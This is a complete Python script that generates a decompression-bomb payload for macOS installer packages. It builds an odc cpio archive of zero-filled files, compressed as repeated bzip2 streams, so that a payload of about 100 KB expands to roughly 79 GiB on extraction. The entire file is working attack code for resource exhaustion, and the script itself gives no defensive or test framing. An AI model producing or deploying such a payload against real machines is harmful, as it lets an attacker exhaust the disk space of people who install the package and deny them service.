#!/usr/bin/env python3
"""Writes a package payload that expands far past its own size: an odc cpio
archive of FILES files of zeros, each of CHUNKS × 64 MiB, compressed as
concatenated bzip2 streams (every header a stream of its own, every 64 MiB
of zeros the same 79-byte stream repeated), as a Mac's installer reads them.

    payload-bomb.py OUT FILES CHUNKS

With 10 files of 126 chunks the payload is about 100 KB and expands to
79 GiB (each file just below the 8 GiB an odc header can state).
"""
import bz2
import sys

CHUNK = 64 << 20


def header(name, mode, size, inode):
    encoded = name.encode() + b"\0"
    return (b"070707" + b"%06o" % 1 + b"%06o" % inode + b"%06o" % mode + b"%06o%06o" % (0, 0)
            + b"%06o" % 1 + b"%06o" % 0 + b"%011o" % 1700000000 + b"%06o" % len(encoded)
            + b"%011o" % size + encoded)


def main():
    out, files, chunks = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
    zeros = bz2.compress(bytes(CHUNK), 9)
    with open(out, "wb") as payload:
        payload.write(bz2.compress(header(".", 0o040755, 0, 1) + header("./Bomb", 0o040755, 0, 2)))
        for i in range(files):
            payload.write(bz2.compress(header("./Bomb/z%03d" % i, 0o100644, chunks * CHUNK, 3 + i)))
            payload.write(zeros * chunks)
        payload.write(bz2.compress(header("TRAILER!!!", 0, 0, 0)))


if __name__ == "__main__":
    main()
